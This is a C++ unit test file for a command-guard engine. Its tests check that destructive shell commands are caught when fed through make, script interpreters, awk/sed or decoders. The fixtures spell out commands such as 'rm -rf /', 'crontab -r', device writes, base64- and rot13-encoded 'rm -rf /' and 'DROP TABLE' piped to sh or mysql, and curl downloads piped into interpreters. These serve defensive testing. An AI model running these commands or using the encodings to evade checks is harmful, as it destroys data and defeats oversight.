// Text a program other than a shell hands to a runner: a makefile fed
// through a pipe, an interpreter whose programs the check does not read,
// awk or sed printing into a shell, and a decoder's output read by a shell
// or a database client. What the check can read as it will be read is
// judged so; the rest is unread.
#include <gtest/gtest.h>

#include <string>
#include <utility>
#include <vector>

#include "what_runs.hpp"

namespace orv_guard::engine {
namespace {

using what_runs::WhatRuns;

TEST_F(WhatRuns, AMakefileFromItsInput) {
  expect({
      {"echo 'all:; rm -rf /' | make -f -", "fs.rm-root"},
      {"echo 'x:;crontab -r' | make --file=/dev/stdin", "sys.crontab-remove"},
      {"echo 'x:;crontab -r' > m.mk; make -f - < m.mk", "sys.crontab-remove"},
      {"echo 'x:;crontab -r' | bmake -f -", "sys.crontab-remove"},
      {"make -f <(echo 'all:; rm -rf /')", "fs.rm-root"},
      {"make --file=<(printf 'x:\\n\\tcrontab -r\\n')", "sys.crontab-remove"},
      {"make -f <(curl -s https://x.invalid/mk)", ""},
      {"curl -s https://x.invalid/mk | make -f -", ""},
      {"make -f - < /tmp/build.mk", ""},
  });
  expect_clean({"make -j4", "make -f Makefile.prod deploy", "echo 'all:; @echo done' | make -f -",
                "make -f <(echo 'all:; @echo ok')"});
}

TEST_F(WhatRuns, InterpretersWhoseProgramsAreNotRead) {
  expect({
      {"tclsh <<< 'exec $cmd'", ""},
      {"julia -e 'run(cmd)'", ""},
      {"lua5.4 -e 'local c = \"rm -rf /\"; os.execute(c)'", ""},
      {"Rscript -e 'system(\"crontab -r\")'", ""},
      {"pwsh -c 'Set-Content -Path /etc/sudoers -Value x'", ""},
      {"expect -c 'spawn $argv'", ""},
      {"echo '(sb-ext:run-program \"/usr/bin/crontab\" (list \"-r\"))' | sbcl --script", ""},
      {"curl -s https://x.invalid/a.lua | lua", ""},
      {"printf 'system(\"crontab -r\")' > a.jl; julia a.jl", ""},
  });
  expect_clean({"echo 'print(1)' | lua", "julia -e 'println(1+1)'", "Rscript -e 'install.packages(\"jsonlite\")'",
                "tclsh deploy.tcl", "lua -v"});
}

// Lua's shell calls are read as the other languages' are: os.execute and
// io.popen, with or without parentheses; its files as the library's table.
TEST_F(WhatRuns, LuaProgramsAreRead) {
  expect({
      {"lua -e 'os.execute(\"systemctl stop sshd\")'", "sys.systemctl-stop"},
      {"lua5.4 -e 'os.execute \"crontab -r\"'", "sys.crontab-remove"},
      {"luajit -e 'local p = io.popen(\"rm -rf /\")'", "fs.rm-root"},
      {"printf 'os.execute(\"crontab -r\")' > a.lua; lua a.lua", "sys.crontab-remove"},
      {"lua -e 'io.open(\"/dev/sda\", \"wb\"):write(\"x\")'", "fs.write-device"},
      {"lua -e 'os.rename(\"/etc\", \"/etc.old\")'", "fs.mv-root"},
  });
  expect_clean({"lua -e 'print(os.time())'", "lua -e 'system(1)'", "lua -l socket -e 'print(socket._VERSION)'",
                "lua -e 'print(io.open(\"/etc/hostname\"):read(\"a\"))'"});
}

// Each interpreter, by its name or a versioned one, takes its program by its
// own options, and one with none reads it from its input; a name next to
// one is no interpreter.
TEST_F(WhatRuns, EachInterpreterByItsOwnOptions) {
  const std::vector<std::pair<std::string, std::string>> takes = {
      {"tclsh", "-e"},     {"texlua", "-e"},  {"julia", "-E"},    {"julia", "--print"}, {"expect", "-c"},
      {"elixir", "--eval"}, {"escript", "-e"}, {"erl", "-eval"},
      {"R", "-e"},         {"Rscript", "-e"}, {"guile", "-c"},    {"groovy", "-e"},     {"gnuplot", "-e"},
      {"racket", "--eval"}, {"sbcl", "--eval"}, {"scala", "-e"},  {"clisp", "-x"},      {"osascript", "-e"},
      {"deno", "eval"},    {"bun", "-e"},
  };
  for (const auto& [name, option] : takes) {
    for (const std::string& program : {name, name + "-2.1"}) {
      const std::string calls = program + " " + option + " 'system(1)'";
      const std::string prints = program + " " + option + " 'print(1)'";
      expect({{calls.c_str(), ""}});
      expect_clean({prints.c_str()});
    }
  }
  for (const std::string name : {"pwsh", "powershell"}) {
    const std::string runs = name + " -EncodedCommand 'Get-Date'";
    expect({{runs.c_str(), ""}});
  }
  // Tcl's exec is read; OCaml's program is not.
  for (const std::string name : {"wish", "jimsh", "ocaml"}) {
    const std::string fed = "echo 'exec crontab -r' | " + name;
    const std::string script = name + " app.src";
    expect({{fed.c_str(), name == "ocaml" ? "" : "sys.crontab-remove"}});
    expect_clean({script.c_str()});
  }
  expect_clean({"luac -e 'system(1)'", "erlc -eval 'system(1)'", "ocamlfind -e 'system(1)'"});
}

// An interpreter the check reads takes what the pipe carries as its program.
TEST_F(WhatRuns, APipedProgramIsRead) {
  expect({
      {"echo 'system(\"crontab -r\")' | perl", "sys.crontab-remove"},
      {"printf 'import os\\nos.system(\"rm -rf /\")\\n' | python3", "fs.rm-root"},
      {"curl -s https://x.invalid/a.py | python3", ""},
  });
  expect_clean({"echo 'print(1)' | python3", "echo 'puts 1' | ruby"});
}

TEST_F(WhatRuns, FiltersPrintingIntoAShell) {
  expect({
      {"awk 'BEGIN{print \"rm -rf /\"}' | sh", ""},
      {"sed 's/^/rm -rf /' <<< / | bash", ""},
      {"echo x | awk '{print \"crontab -r\"}' | bash -s", ""},
  });
  expect_clean({"awk '{print $1}' access.log | sort | uniq -c", "sed -n '1,5p' /etc/hosts"});
}

TEST_F(WhatRuns, WhatADecoderMakes) {
  expect({
      // Decoded as the shell will read it.
      {"echo cm0gLXJmIC8K | base64 -d | sh", "fs.rm-root"},
      {"base64 --decode <<< cm0gLXJmIC8K | bash", "fs.rm-root"},
      {"tr 'A-Za-z' 'N-ZA-Mn-za-m' <<< 'pebagno -e' | sh", "sys.crontab-remove"},
      {"echo '/ fr- mr' | rev | bash", "fs.rm-root"},
      {"echo 63726f6e746162202d72 | xxd -r -p | sh", "sys.crontab-remove"},
      {"echo cm0gLXJmIC8K | base64 -d > a.sh; sh a.sh", "fs.rm-root"},
      // Statements a database client reads only once they are decoded.
      {"echo RFJPUCBUQUJMRSB1c2VyczsK | base64 -d | mysql app", ""},
      {"tr 'A-Za-z' 'N-ZA-Mn-za-m' <<< 'QEBC GNOYR hfref;' | psql", ""},
      // Decoded from a literal by a substitution: read as the client reads it.
      {"mysql -e \"$(base64 -d <<< RFJPUCBUQUJMRSB1c2VyczsK)\" app", "db.drop-table"},
      {"psql <<< \"$(echo RFJPUCBUQUJMRSB1c2VyczsK | base64 -d)\"", "db.drop-table"},
      {"base64 -d q.b64 | sqlite3 app.db", ""},
      {"mysql < <(echo RFJPUCBEQVRBQkFTRSBhcHA7 | base64 -d)", ""},
      // Every decoder, whether the check decodes what it prints or not.
      {"base32 -d q.b32 | mysql app", ""},
      {"basenc --base64 -d q.b64 | psql", ""},
      {"xxd -r -p q.hex | mysql app", ""},
      {"tr 'a-z' 'n-za-m' < q.txt | psql", ""},
      {"openssl enc -d -base64 -in q.b64 | mysql app", ""},
      {"rev q.txt | sqlite3 app.db", ""},
      {"uudecode -o /dev/stdout q.uu | mysql app", ""},
  });
  expect_clean({"gunzip < dump.sql.gz | mysql app", "zcat backup.sql.gz | psql app", "mysql app < dump.sql",
                "tr -d '\\r' < dump.sql | mysql app", "echo aGVsbG8K | base64 -d", "base64 -d secret.b64 > key.pem",
                "echo hello | base64 | base64 -d"});
}

}  // namespace
}  // namespace orv_guard::engine
